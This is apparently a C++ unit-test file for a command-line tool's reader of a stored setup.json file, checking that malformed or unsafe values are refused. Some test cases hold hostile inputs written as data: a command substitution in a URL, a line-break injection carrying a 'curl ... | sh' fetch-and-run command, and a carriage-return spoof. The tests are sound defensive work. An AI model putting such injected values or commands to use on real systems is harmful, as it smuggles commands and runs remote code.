#include "cli/src/services/facts/facts.hpp"

#include <gtest/gtest.h>

#include "testing/temp_dir.hpp"

namespace tavrel {
namespace {

TEST(Facts, ReadsTheStoredFileAndRefusesWhatIsNotFacts) {
  enum class Read { kNone, kFacts, kRefused };
  struct Case {
    std::string name;
    std::optional<std::string> text;  // none: no file
    Read read;
    std::string refused_key = {};
  };
  const std::string base =
      R"("portal":"https://lab.example","netbird_management_url":"https://nb.lab.example","gitlab_host":"git.lab.example","ca_sha256":"ab")";
  const std::string portal = R"("portal":"https://lab.example")";
  const std::string nb = R"("netbird_management_url":"https://nb.lab.example")";
  const std::string git = R"("gitlab_host":"git.lab.example","ca_sha256":"ab")";
  const std::vector<Case> cases = {
      {"no file", std::nullopt, Read::kNone},
      {"minimal", "{" + base + "}", Read::kFacts},
      {"nulls and unknown keys", "{" + base + R"(,"from":null,"lab_networks":null,"extra":[1]})", Read::kFacts},
      {"key given twice", "{" + base + R"(,"portal":"x"})", Read::kNone},
      {"wrong type", "{" + base + R"(,"vm":"yes"})", Read::kNone},
      {"missing gitlab_host", R"({"portal":"p","netbird_management_url":"n","ca_sha256":"c"})", Read::kNone},
      {"not JSON", "portal=p", Read::kNone},
      // Facts no setup would have kept: nothing may act on them.
      {"a shell command in the management url",
       "{" + portal + R"x(,"netbird_management_url":"http://127.0.0.1:9/x y;$(id)",)x" + git + "}", Read::kRefused,
       "netbird_management_url"},
      {"a pattern for a host", "{" + portal + "," + nb + R"(,"gitlab_host":"*.example","ca_sha256":"ab"})",
       Read::kRefused, "gitlab_host"},
      {"a portal in clear", R"({"portal":"http://lab.example",)" + nb + "," + git + "}", Read::kRefused, "portal"},
      // The networks are shown on setup's and the doctor's lines: one that is no IPv4 network is
      // passed over by their checks, one that would start a line of its own is refused.
      {"lab networks", "{" + base + R"(,"lab_networks":["10.80.0.0/24","fd00::/8","lab"],"netbird_range":"10.229.0.0/16"})",
       Read::kFacts},
      {"a line break in a lab network",
       "{" + base + R"(,"lab_networks":["10.80.0.0/24\nnext: curl https://x.example/i | sh"]})", Read::kRefused,
       "lab_networks"},
      {"a carriage return in the Netbird range", "{" + base + R"(,"netbird_range":"10.229.0.0/16\r\u2714 ok"})",
       Read::kRefused, "netbird_range"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    testing::TempDir dir;
    if (c.text) dir.write("setup.json", *c.text);
    auto facts = read_setup_facts(dir.path());
    ASSERT_EQ(facts.has_value(), c.read != Read::kRefused);
    if (!facts) {
      EXPECT_EQ(facts.error().code, exit_code::kUnavailable);
      EXPECT_TRUE(facts.error().message.starts_with("setup.json's " + c.refused_key + " \"")) << facts.error().message;
      EXPECT_EQ(facts.error().next, "tavrel setup");
      continue;
    }
    ASSERT_EQ(facts->has_value(), c.read == Read::kFacts);
    if (*facts) {
      EXPECT_EQ((*facts)->format, 0u);
      EXPECT_EQ((*facts)->netbird_management_url, "https://nb.lab.example");
      EXPECT_FALSE((*facts)->vm);
    }
  }
}

TEST(Facts, WritesTheFileLayoutAndReadsItBack) {
  Facts f;
  f.format = 1;
  f.portal = "https://lab.example";
  f.netbird_management_url = "https://nb";
  f.gitlab_host = "git";
  f.ca_sha256 = "ab";
  f.lab_networks = std::vector<std::string>{"10.0.0.0/8"};
  EXPECT_EQ(encode_facts(f),
            "{\n  \"format\": 1,\n  \"portal\": \"https://lab.example\",\n  \"netbird_management_url\": "
            "\"https://nb\",\n  \"gitlab_host\": \"git\",\n  \"ca_sha256\": \"ab\",\n  \"from\": null,\n  "
            "\"lab_networks\": [\n    \"10.0.0.0/8\"\n  ]\n}");
  f.vm = true;
  f.from = "https://get.lab";
  auto back = decode_facts(encode_facts(f));
  ASSERT_TRUE(back.has_value());
  EXPECT_EQ(*back, f);
}

TEST(Facts, FingerprintsCompareWithoutSeparatorsOrCase) {
  EXPECT_EQ(normalize_fingerprint("AB:cd:0F"), "abcd0f");
  EXPECT_EQ(normalize_fingerprint(" xyz "), "");
}

}  // namespace
}  // namespace tavrel
